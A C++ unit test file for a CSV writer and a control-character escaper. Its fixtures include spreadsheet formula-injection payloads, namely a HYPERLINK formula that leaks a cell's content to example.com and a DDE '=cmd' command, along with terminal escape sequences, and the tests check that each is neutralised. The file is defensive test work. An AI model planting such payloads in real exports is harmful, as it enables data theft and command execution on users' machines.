// The one CSV writer: hostile texts written and read back by a second reader (Python's csv
// module): one record each, every field as written, formulas guarded by an apostrophe.
#include "util/Csv.h"
#include "util/TextEscape.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

// Both texts are UTF-8; they differ only where an apostrophe is put in front.
struct Hostile {
    const char* text;    // as a document, an event or a database may hold it
    const char* written; // the field as a spreadsheet reads it back
};

// A leading +, - or = gets the apostrophe, but a signed number such as -0,09 or +5 does not; a
// lone minus is no number and is guarded. Separators, quotes and line breaks inside a field need
// quoting only, and the text that starts with = and also holds all three needs both.
const Hostile kHostile[] = {
    {"=HYPERLINK(\"http://example.com/?leak=\"&C2)", "'=HYPERLINK(\"http://example.com/?leak=\"&C2)"},
    {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
    {"@SUM(1+1)", "'@SUM(1+1)"},
    {"+1+2", "'+1+2"},
    {"-2+3", "'-2+3"},
    {"\t=1+1", "'\t=1+1"},
    {"\r=1+1", "'\r=1+1"},
    {"3526;0312\nfake;row", "3526;0312\nfake;row"},
    {"CAIXA; 01", "CAIXA; 01"},
    {"quoted \"name\"", "quoted \"name\""},
    {"line\r\nbreak", "line\r\nbreak"},
    {"=1;2\n\"3\"", "'=1;2\n\"3\""},
    {"-0,09", "-0,09"},             // numbers stay numbers
    {"  -1.234,56", "  -1.234,56"}, // an amount as the grid aligns it
    {"+5", "+5"},
    {"000000018", "000000018"},
    {"São João", "São João"},
    {"", ""},
    {"-", "'-"},
};

} // namespace

// The second field, always "next", shows where a hostile text ends: a separator or line break that
// escaped its field would move it or add a record.
TEST(Csv, HostileTextsAreReadBackAsOneRecordEachWithFormulasGuarded) {
    std::vector<QStringList> rows;
    for (const Hostile& h : kHostile)
        rows.push_back({QString::fromUtf8(h.text), QStringLiteral("next")});
    const QByteArray bytes = csv::document({QStringLiteral("Texto"), QStringLiteral("Depois")}, rows);
    // The byte-order mark marks the file as UTF-8, and the last record ends with CRLF like the
    // others.
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    ASSERT_TRUE(bytes.endsWith("next\r\n"));

    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("hostile.csv"));
    {
        // The inner scope closes the file, which flushes it to disk before Python opens it.
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(bytes);
    }
    QProcess python;
    // newline='' keeps Python from translating line ends inside fields, so "\r\n" comes back as
    // written; utf-8-sig drops the byte-order mark, which would otherwise stick to the first
    // heading.
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n"),
                  path});
    // Also false when python3 cannot be started, so the test needs it on the path.
    ASSERT_TRUE(python.waitForFinished(30000));
    ASSERT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    const QJsonArray records = QJsonDocument::fromJson(python.readAllStandardOutput()).array();
    // One record more than the table, for the headings.
    ASSERT_EQ(records.size(), static_cast<qsizetype>(std::size(kHostile)) + 1);
    EXPECT_EQ(records[0].toArray(), QJsonArray({QStringLiteral("Texto"), QStringLiteral("Depois")}));
    for (std::size_t i = 0; i < std::size(kHostile); ++i) {
        const QJsonArray record = records[static_cast<qsizetype>(i) + 1].toArray();
        ASSERT_EQ(record.size(), 2) << kHostile[i].text;
        EXPECT_EQ(record[0].toString(), QString::fromUtf8(kHostile[i].written)) << kHostile[i].text;
        EXPECT_EQ(record[1].toString(), QStringLiteral("next")) << kHostile[i].text;
    }
}

// The leading spaces that align a column are kept, no quotes are added to plain fields, and a
// negative amount with spaces before it gets no apostrophe. Empty fields still get their
// separators: the last row ends in two semicolons.
TEST(Csv, Windows1252WithoutAByteOrderMarkKeepsOrdinaryFieldsUnchanged) {
    csv::Writer w({.separator = u';', .encoding = csv::Encoding::Windows1252});
    w.add({QStringLiteral("Data Aut."), QStringLiteral("  NFCe"), QStringLiteral("Tot Produto")});
    w.add({QStringLiteral("05/03/2026"), QStringLiteral("000000012"), QStringLiteral("     -1234,50")});
    w.add({QStringLiteral("São"), QString(), QString()});
    EXPECT_EQ(w.bytes(), QByteArray("Data Aut.;  NFCe;Tot Produto\r\n"
                                    "05/03/2026;000000012;     -1234,50\r\n"
                                    "S\xE3o;;\r\n"));
}

// Escape sequences in a file name could otherwise move the cursor or retitle a terminal when the
// name is printed.
TEST(TextEscape, ControlCharactersAreShownNotObeyed) {
    EXPECT_EQ(textescape::escapeControls(QString::fromLatin1("a\x1b]0;t\x07\x1b[2J.xml")),
              QStringLiteral("a\\x1B]0;t\\x07\\x1B[2J.xml"));
    EXPECT_EQ(textescape::escapeControls(QStringLiteral("a\nb\r\tc")), QStringLiteral("a\\nb\\r\\tc"));
    EXPECT_EQ(textescape::escapeControls(QString(QChar(0x9B)) + QChar(0x2028)), QStringLiteral("\\x9B\\u2028"));
    // A backslash already in the text is not doubled, so Windows paths stay readable.
    EXPECT_EQ(textescape::escapeControls(QStringLiteral("São João; C:\\notas")), QStringLiteral("São João; C:\\notas"));
    // This variant leaves the line feed alone and still escapes the ESC after it.
    EXPECT_EQ(textescape::escapeControlsKeepingLines(QString::fromLatin1("uso:\n  \x1b[2J")),
              QStringLiteral("uso:\n  \\x1B[2J"));
}
